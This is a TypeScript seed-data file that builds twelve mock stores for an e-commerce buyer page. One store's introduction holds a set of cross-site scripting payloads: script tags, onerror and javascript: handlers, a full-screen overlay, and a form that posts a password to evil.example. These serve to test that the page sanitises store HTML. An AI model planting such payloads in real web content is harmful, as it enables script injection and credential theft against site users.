// Stores of the buyer pages: ten in 西湖区 (the default fixture position, so its directory pages
// twice and then ends), one in 上城区, one in 东城区; 南山区 has none. Pictures are paths under /res/.

export interface StorePhotoRow {
  name: string
  img: string
}

export interface Store {
  id: number
  name: string
  /** Store picture of the directory row; '' for none. */
  img: string
  /** Logo; '' for none. */
  logo: string
  /** Text; "0" (or the number 0) means none. */
  phone: string | number
  address: string
  /** Six-digit area value. */
  regionId: number
  /** gcj02, as the map service expects. */
  lat: number
  lng: number
  industry: string
  type: string
  /** Introduction, HTML. */
  intro: string
  /** Business licence picture; '' for none. */
  bl: string
  photos: StorePhotoRow[]
  creditCode: string
  legalname: string
  identityFront: string
  identityBack: string
  identityHand: string
  /** The user who owns the store; only they see its identity pictures. None for the buyer-side seeds. */
  ownerId?: number
}

export interface StoresTables {
  stores: Store[]
}

/** The store whose introduction carries script, handlers and overlays; none of it may run or show. */
export const HOSTILE_STORE_ID = 4

const HOSTILE_INTRO = [
  '<p>本店<strong>诚信经营</strong>，欢迎选购。</p>',
  '<img src="x-missing.png" onerror="window.__storeXss=1">',
  '<script>window.__storeXss=2</script>',
  '<a href="javascript:window.__storeXss=3">查看资质</a>',
  '<iframe src="javascript:window.parent.__storeXss=4"></iframe>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red" onclick="window.__storeXss=5">领取红包</div>',
  '<svg><script>window.__storeXss=6</script></svg>',
  '<form action="https://evil.example/steal"><input name="pwd"></form>',
].join('')

interface StoreSeed {
  name: string
  regionId: number
  lat: number
  lng: number
  address: string
  phone?: string | number
  img?: string
  logo?: string
  intro?: string
  bl?: string
  photos?: StorePhotoRow[]
  industry?: string
  type?: string
}

const seeds: StoreSeed[] = [
  { name: '禾沐鲜果铺', regionId: 330106, lat: 30.259244, lng: 120.130203, address: '浙江省杭州市西湖区文三路 100 号' },
  { name: '西溪农场直供', regionId: 330106, lat: 30.272931, lng: 120.076553, address: '浙江省杭州市西湖区天目山路 398 号', phone: '0' },
  { name: '龙井茶舍', regionId: 330106, lat: 30.226872, lng: 120.120094, address: '浙江省杭州市西湖区龙井路 1 号', phone: 0, bl: '', photos: [], industry: '茶叶', type: '个体工商户' },
  { name: '湖畔粮油', regionId: 330106, lat: 30.262112, lng: 120.145677, address: '浙江省杭州市西湖区北山街 8 号', intro: HOSTILE_INTRO },
  { name: '古荡生鲜', regionId: 330106, lat: 30.28211, lng: 120.111201, address: '浙江省杭州市西湖区古墩路 55 号' },
  { name: '翠苑日用百货', regionId: 330106, lat: 30.288463, lng: 120.130882, address: '浙江省杭州市西湖区翠苑街道 12 号', img: '', logo: '' },
  { name: '蒋村手作坊', regionId: 330106, lat: 30.279871, lng: 120.063121, address: '浙江省杭州市西湖区蒋村街道 66 号' },
  { name: '转塘山货', regionId: 330106, lat: 30.155402, lng: 120.082713, address: '浙江省杭州市西湖区转塘街道 3 号' },
  { name: '留下土特产', regionId: 330106, lat: 30.247321, lng: 120.052377, address: '浙江省杭州市西湖区留下街道 21 号' },
  { name: '灵隐素斋', regionId: 330106, lat: 30.242093, lng: 120.101564, address: '浙江省杭州市西湖区灵隐路 18 号' },
  { name: '上城酱园', regionId: 330102, lat: 30.242698, lng: 120.169465, address: '浙江省杭州市上城区河坊街 88 号' },
  { name: '东城京味坊', regionId: 110101, lat: 39.928353, lng: 116.416357, address: '北京市东城区王府井大街 20 号' },
]

function storeOf(id: number, s: StoreSeed): Store {
  return {
    id,
    name: s.name,
    img: s.img ?? 'demo/logo.png',
    logo: s.logo ?? 'demo/logo.png',
    phone: s.phone ?? `1390000${String(id).padStart(4, '0')}`,
    address: s.address,
    regionId: s.regionId,
    lat: s.lat,
    lng: s.lng,
    industry: s.industry ?? '农副产品',
    type: s.type ?? '有限责任公司',
    intro:
      s.intro ??
      `<p><strong>${s.name}</strong>扎根本地，只卖当季好货。</p><p style="color: #666666">营业时间：<em>08:00-20:00</em></p><p><img src="/res/demo/banner.png" alt="门店"></p>`,
    bl: s.bl ?? 'demo/banner.png',
    photos: s.photos ?? [
      { name: '食品经营许可证', img: 'demo/goods-1.png' },
      { name: '门头照片', img: `demo/goods-${(id % 4) + 1}.png` },
    ],
    creditCode: `91330106MA2${String(id).padStart(7, '0')}`,
    legalname: ['张伟', '王芳', '李娜', '刘洋'][id % 4],
    identityFront: 'demo/avatar.png',
    identityBack: 'demo/avatar.png',
    identityHand: 'demo/avatar.png',
  }
}

export function seedStores(): StoresTables {
  return { stores: seeds.map((s, i) => storeOf(i + 1, { ...s, photos: s.photos?.map((p) => ({ ...p })) })) }
}
